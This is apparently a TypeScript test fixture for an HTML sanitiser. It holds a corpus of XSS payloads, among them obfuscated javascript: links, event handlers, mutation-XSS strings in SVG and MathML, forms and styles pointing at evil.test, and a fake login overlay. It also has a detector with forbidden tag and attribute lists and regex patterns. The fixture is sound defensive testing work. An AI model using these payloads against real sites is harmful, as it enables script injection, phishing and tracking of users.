// Markup the sanitiser must defuse, and the checks of what is left of it. The component test runs it
// in Chromium through the dev server, the browser test through the built app, so both judge the DOM
// the browser actually built. Every payload that would run script does so through alert().

export interface Payload {
  name: string
  html: string
}

export const XSS_CORPUS: readonly Payload[] = [
  // Script elements.
  { name: 'script element', html: '<script>alert(1)</script>' },
  { name: 'outside script source', html: '<SCRIPT SRC=//evil.test/x.js></SCRIPT>' },
  { name: 'script split by a script', html: '<scr<script>ipt>alert(1)</scr</script>ipt>' },
  { name: 'script after a broken attribute', html: '<img """><script>alert(1)</script>">' },

  // Event handlers.
  { name: 'image error handler', html: '<img src=x onerror=alert(1)>' },
  { name: 'unclosed image error handler', html: '<img src=x onerror=alert(1)//' },
  { name: 'handler after a stray bracket', html: '<<img src=x onerror=alert(1)>' },
  { name: 'click and hover handlers', html: '<p onclick="alert(1)" onmouseover="alert(1)">hi</p>' },
  { name: 'body load handler', html: '<body onload=alert(1)>' },
  { name: 'toggle handler on open details', html: '<details open ontoggle=alert(1)>x</details>' },
  { name: 'focus handler on an autofocus field', html: '<input autofocus onfocus=alert(1)>' },
  { name: 'video handlers', html: '<video src=x onerror=alert(1) onplay=alert(1)></video>' },
  {
    name: 'video from a data address',
    html: '<video src="data:video/mp4;base64,AAAA" poster="javascript:alert(1)" onplay="alert(1)"></video>',
  },
  { name: 'marquee start handler', html: '<marquee onstart=alert(1)>x</marquee>' },

  // Script, VBScript and data addresses, plain and disguised.
  { name: 'script link', html: '<a href="javascript:alert(1)">a</a>' },
  { name: 'script link in mixed case', html: '<a href="JaVaScRiPt:alert(1)">a</a>' },
  { name: 'script link as entities', html: '<a href="&#106;&#97;vascript&colon;alert(1)">a</a>' },
  { name: 'script link as padded entities', html: '<a href="&#0000106avascript:alert(1)">a</a>' },
  { name: 'script link with a tab', html: '<a href="java&#x09;script:alert(1)">a</a>' },
  { name: 'script link with a carriage return', html: '<a href="jav&#x0D;ascript:alert(1)">a</a>' },
  { name: 'script link after a newline', html: '<a href=" &#x0A;javascript:alert(1)">a</a>' },
  { name: 'script link after a control character', html: '<a href="&#x01;javascript:alert(1)">a</a>' },
  { name: 'script link in back quotes', html: '<a href=`javascript:alert(1)`>a</a>' },
  { name: 'VBScript link', html: '<a href="vbscript:msgbox(1)">a</a>' },
  {
    name: 'HTML data link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">a</a>',
  },
  { name: 'script image source', html: '<img src="javascript:alert(1)">' },
  { name: 'script video poster', html: '<video poster="javascript:alert(1)"></video>' },

  // Frames, plugins and forms.
  { name: 'frame', html: '<iframe src="https://evil.test"></iframe>' },
  { name: 'script frame', html: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'frame with inline document', html: '<iframe srcdoc="<script>alert(1)</script>"></iframe>' },
  { name: 'frame set', html: '<frameset><frame src="https://evil.test"></frameset>' },
  { name: 'plugin object', html: '<object data="javascript:alert(1)"></object>' },
  { name: 'plugin embed', html: '<embed src="javascript:alert(1)">' },
  { name: 'flash plugin', html: '<object data="x.swf"></object><embed src="x.swf">' },
  {
    name: 'form that posts elsewhere',
    html: '<form action="https://evil.test"><input name="pwd"><button formaction="javascript:alert(1)">x</button></form>',
  },
  { name: 'button with a script form action', html: '<button formaction="javascript:alert(1)">x</button>' },
  {
    name: 'form with a script form action',
    html: '<form><button formaction="javascript:alert(1)">x</button></form>',
  },

  // Elements that change the document around the text.
  { name: 'refresh to a script', html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  { name: 'refresh to another site', html: '<meta http-equiv="refresh" content="0;url=https://evil.test/">' },
  { name: 'base address', html: '<base href="https://evil.test/"><a href="/x">x</a>' },
  { name: 'outside style sheet', html: '<link rel="stylesheet" href="https://evil.test/x.css">' },
  { name: 'style element', html: '<style>body{display:none}</style>' },

  // SVG and MathML.
  { name: 'SVG script', html: '<svg><script>alert(1)</script></svg>' },
  { name: 'SVG load handler', html: '<svg onload="alert(1)"><circle r="1"/></svg>' },
  { name: 'SVG script link', html: '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>' },
  {
    name: 'SVG animated link',
    html: '<svg><a><animate attributeName=href values=javascript:alert(1) /><text>x</text></a></svg>',
  },
  { name: 'MathML script link', html: '<math><a xlink:href="javascript:alert(1)">x</a></math>' },

  // Markup that parses differently the second time (mutation XSS).
  {
    name: 'handler inside a closed noscript',
    html: '<div><noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  },
  { name: 'handler inside a closed xmp', html: '<xmp><p title="</xmp><img src=x onerror=alert(1)>">' },
  { name: 'handler inside a template', html: '<template><img src=x onerror=alert(1)></template>' },
  { name: 'handler inside a text area', html: '<textarea><img src=x onerror=alert(1)></textarea>' },
  { name: 'handler inside an SVG style', html: '<svg><style><img src=x onerror=alert(1)></style></svg>' },
  { name: 'MathML table style', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>' },
  {
    name: 'MathML text area',
    html: '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  },
  {
    name: 'nested forms in MathML',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  },

  // Styles.
  { name: 'style with a script address', html: '<div style="background:url(javascript:alert(1))">x</div>' },
  { name: 'style expression', html: '<div style="width: expression(alert(1))">x</div>' },
  {
    name: 'style tracking picture',
    html: '<div style="background-image: url(https://evil.test/t.png)">x</div>',
  },
  {
    name: 'style variable',
    html: '<div style="--x: url(https://evil.test/t.png); background: var(--x)">x</div>',
  },
  {
    name: 'full-screen layer',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请在此登录</div>',
  },
  {
    name: 'absolute layer',
    html: '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh">x</div>',
  },
  { name: 'moved out of place', html: '<div style="transform: translateY(-500px)">x</div>' },
]

/** One element as the browser holds it after rendering. */
export interface RenderedElement {
  tag: string
  attrs: Record<string, string>
  /** The computed `position`. */
  position: string
}

/** Every element under `root`, itself included. Runs in the page, so it refers to nothing outside. */
export function describeElements(root: Element): RenderedElement[] {
  return [root, ...Array.from(root.querySelectorAll('*'))].map((el) => ({
    tag: el.tagName.toLowerCase(),
    attrs: Object.fromEntries(Array.from(el.attributes, (a) => [a.name, a.value])),
    position: getComputedStyle(el).position,
  }))
}

const FORBIDDEN_TAGS = new Set([
  'script',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'svg',
  'math',
  'form',
  'input',
  'button',
  'textarea',
  'style',
  'link',
  'meta',
  'base',
  'template',
  'noscript',
])
const FORBIDDEN_ATTRS = new Set(['srcdoc', 'action', 'formaction', 'xlink:href', 'data'])
// eslint-disable-next-line no-control-regex
const IGNORED_IN_URL = /[\u0000-\u0020]/g
const SCRIPT_URL = /^(?:javascript|vbscript):|^data:(?!image\/)/i
const ESCAPING_STYLE =
  /(?:^|;)\s*(?:position|z-index|inset|top|left|right|bottom|transform)\s*:|url\(|expression\(|var\(/i

/** What is still dangerous among the rendered elements, as readable findings; empty when nothing is. */
export function findDanger(elements: readonly RenderedElement[]): string[] {
  const found: string[] = []
  for (const { tag, attrs, position } of elements) {
    if (FORBIDDEN_TAGS.has(tag)) found.push(`<${tag}>`)
    if (position !== 'static') found.push(`<${tag}> placed ${position}`)
    for (const [name, value] of Object.entries(attrs)) {
      if (/^on/i.test(name) || FORBIDDEN_ATTRS.has(name)) found.push(`<${tag} ${name}>`)
      if (SCRIPT_URL.test(value.replace(IGNORED_IN_URL, ''))) found.push(`<${tag} ${name}="${value}">`)
      if (name === 'style' && ESCAPING_STYLE.test(value)) found.push(`<${tag} style="${value}">`)
    }
  }
  return found
}
